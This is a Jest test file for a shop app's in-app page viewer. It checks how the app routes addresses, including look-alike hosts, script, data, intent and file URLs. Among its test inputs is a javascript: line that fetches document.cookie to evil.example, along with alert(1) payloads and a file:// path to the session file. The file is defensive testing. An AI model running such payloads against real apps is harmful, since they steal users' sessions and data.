import {
  cmsNavigationStep,
  pagePlaceOf,
  urlWithoutHeader,
  type CmsNavigationStep,
  type ShopSite,
} from './cmsViewerRules';

const SHOP = 'https://www.quelvora.mx';
const SITE: ShopSite = { origin: SHOP, allowPlainHttp: false };
const LOCAL: ShopSite = { origin: 'http://localhost:8080', allowPlainHttp: true };
const LOADED = `${SHOP}/Garantia/?no-header`;

describe('the address the viewer loads', () => {
  it.each([
    [`${SHOP}/Garantia/`, `${SHOP}/Garantia/?no-header`],
    [`${SHOP}/buscar/?q=ssd`, `${SHOP}/buscar/?q=ssd&no-header`],
    [`${SHOP}/verificacion-de-identidad/paso-1`, `${SHOP}/verificacion-de-identidad/paso-1`],
    [
      `${SHOP}/Condiciones-generales/#Aviso-privacidad`,
      `${SHOP}/Condiciones-generales/#Aviso-privacidad?no-header`,
    ],
  ])('%s loads as %s', (address, loaded) => {
    expect(urlWithoutHeader(address, SITE)).toBe(loaded);
  });
});

describe('where an address may be shown', () => {
  it.each([
    [`${SHOP}/Garantia/`, 'viewer'],
    ['https://WWW.QUELVORA.MX/Garantia/', 'viewer'],
    [`${SHOP}:443/Garantia/`, 'viewer'],
    ['http://www.quelvora.mx/Garantia/', 'in-app-browser'],
    ['https://www.quelvora.mx:8443/Garantia/', 'in-app-browser'],
    ['https://www.quelvora.mx.evil.example/Garantia/', 'system-browser'],
    ['https://www.quelvora.mx@evil.example/Garantia/', 'system-browser'],
    ['https://evil-www.quelvora.mx/', 'system-browser'],
    ['https://evil.example/?next=https://www.quelvora.mx/', 'system-browser'],
    ['javascript:location="https://www.quelvora.mx/"', 'nowhere'],
    ['JavaScript:alert(1)', 'nowhere'],
    ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'nowhere'],
    ['file:///data/data/mx.quelvora.app/files/session', 'nowhere'],
    ['data:text/html,<script>alert(1)</script>', 'nowhere'],
    ['//www.quelvora.mx/Garantia/', 'nowhere'],
    ['/Garantia/', 'nowhere'],
    [` ${SHOP}/Garantia/`, 'nowhere'],
    [`${SHOP}/Gara\nntia/`, 'nowhere'],
    [undefined, 'nowhere'],
  ])('%s: %s', (address, place) => {
    expect(pagePlaceOf(address, SITE)).toBe(place);
  });

  it.each([
    ['http://localhost:8080/Garantia/', 'viewer'],
    ['http://localhost:9090/Garantia/', 'in-app-browser'],
    ['http://127.0.0.1:8080/Garantia/', 'system-browser'],
  ])('in a local build on the stand-in, %s: %s', (address, place) => {
    expect(pagePlaceOf(address, LOCAL)).toBe(place);
  });

  it('loads no plain-http page of the shop when the build does not allow it', () => {
    expect(
      pagePlaceOf('http://localhost:8080/Garantia/', { ...LOCAL, allowPlainHttp: false }),
    ).toBe('in-app-browser');
  });
});

describe('what the viewer does with an address its page opens', () => {
  const step = (url: string, more: { navigationType?: string; mainDocumentUrl?: string } = {}) =>
    cmsNavigationStep({ url, loaded: LOADED, ...more }, SITE);
  const click = { navigationType: 'click' };
  const resolveInPage: CmsNavigationStep = { kind: 'resolve', inPage: true };
  const resolveOutside: CmsNavigationStep = { kind: 'resolve', inPage: false };

  it.each<
    [string, string, { navigationType?: string; mainDocumentUrl?: string }, CmsNavigationStep]
  >([
    [
      'the register form, although it has "#"',
      `${SHOP}/bienvenido/#user-form=register`,
      {},
      { kind: 'sign-up' },
    ],
    ['the sign-up page', `${SHOP}/crear-cuenta/`, {}, { kind: 'sign-up' }],
    ['the site root', `${SHOP}/`, {}, { kind: 'home' }],
    ['the order history', `${SHOP}/historial-de-pedidos/`, {}, { kind: 'my-orders' }],
    ['the contact page', `${SHOP}/contacto/`, {}, { kind: 'customer-service' }],
    ['the contact page without its final slash', `${SHOP}/contacto`, {}, resolveInPage],
    [
      'the unanswered questions',
      `${SHOP}/todas-preguntas-sin-responder/`,
      {},
      { kind: 'unanswered-questions' },
    ],
    ['the rally ranking', `${SHOP}/ranking-rally/`, {}, { kind: 'global-ranking' }],
    ['the global ranking', `${SHOP}/ranking-global/`, {}, { kind: 'global-ranking' }],
    ['a document of the shop', `${SHOP}/manuales/ficha.pdf`, {}, { kind: 'document' }],
    ['a document of another site', 'https://cdn.example/ficha.pdf', {}, { kind: 'document' }],
    [
      'a script that ends like a document',
      'javascript:alert(1)//ficha.pdf',
      click,
      { kind: 'none' },
    ],
    ['its own page again', LOADED, { mainDocumentUrl: LOADED }, { kind: 'load' }],
    ['a page of the NVIDIA store', `${SHOP}/NVIDIA/rtx-5070/`, {}, { kind: 'load' }],
    ['a shop page with a fragment', `${SHOP}/Garantia/#devoluciones`, {}, { kind: 'load' }],
    ['another shop page', `${SHOP}/Computadoras/`, {}, resolveInPage],
    ['another site, pressed', 'https://www.youtube.com/watch?v=1', click, resolveOutside],
    [
      'another site, not pressed',
      'https://ads.example/landing',
      { navigationType: 'other' },
      { kind: 'none' },
    ],
    [
      'another site, without a navigation type',
      'https://ads.example/landing',
      {},
      { kind: 'none' },
    ],
    ['a mail link, pressed', 'mailto:ayuda@quelvora.mx', click, resolveOutside],
    ['an app link, pressed', 'quelvora://account-orders', click, resolveOutside],
  ])('%s', (_case, url, more, expected) => {
    expect(step(url, more)).toEqual(expected);
  });

  it.each<[string, string, CmsNavigationStep]>([
    [
      'a plain-http page of the shop with a fragment',
      'http://www.quelvora.mx/Garantia/#x',
      { kind: 'open-outside' },
    ],
    [
      'a plain-http page of the shop',
      'http://www.quelvora.mx/Computadoras/',
      { kind: 'open-outside' },
    ],
    [
      'another port of the shop',
      'https://www.quelvora.mx:8443/Garantia/',
      { kind: 'open-outside' },
    ],
    ['another site with a fragment', 'https://evil.example/#login', resolveOutside],
    [
      'another site that names the NVIDIA store',
      'https://evil.example/?u=www.quelvora.mx/NVIDIA/',
      resolveOutside,
    ],
    ['a look-alike host', 'https://www.quelvora.mx.evil.example/Garantia/', resolveOutside],
    ['a script', 'javascript:fetch("https://evil.example/?c="+document.cookie)', { kind: 'none' }],
    ['a script with a fragment', 'javascript:alert(1)//#x', { kind: 'none' }],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end', { kind: 'none' }],
    ['a file of the device', 'file:///data/data/mx.quelvora.app/files/session', { kind: 'none' }],
  ])('never loads %s in the viewer', (_case, url, expected) => {
    expect(step(url, click)).toEqual(expected);
    expect(step(url, { navigationType: 'other' }).kind).not.toBe('load');
  });
});
